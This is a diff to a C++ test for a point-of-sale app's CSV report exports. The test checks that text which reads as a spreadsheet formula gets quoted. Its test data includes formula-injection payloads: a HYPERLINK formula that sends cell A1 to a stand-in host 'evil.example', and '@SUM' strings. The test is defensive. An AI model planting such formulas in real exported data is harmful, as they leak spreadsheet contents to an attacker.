@@ -87,7 +87,7 @@ TEST_P(CsvReports, TextsThatReadAsFormulasAreQuotedAndAmountsStayNumbers) {
       {"best-sellers?from=2026-12-17&to=2026-12-17",
        "\r\ncroissant,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"cash\"\")\",true,"},
       {"payment-types?from=2026-12-17&to=2026-12-17", "\r\n'@SUM(1+1),"},
-      {"end-of-day?day=2026-12-17", "\r\nrefund,'@SUM(1+1),11,10,1,-2,-0.18,-1.82,'+1 refund\r\n"},
+      {"end-of-day?day=2026-12-17", "\r\nrefund,'@SUM(1+1),1000000000,10,1,-2,-0.18,-1.82,'+1 refund\r\n"},
   };
   for (const auto& c : cases) {
     const std::string body = csv(c.target);
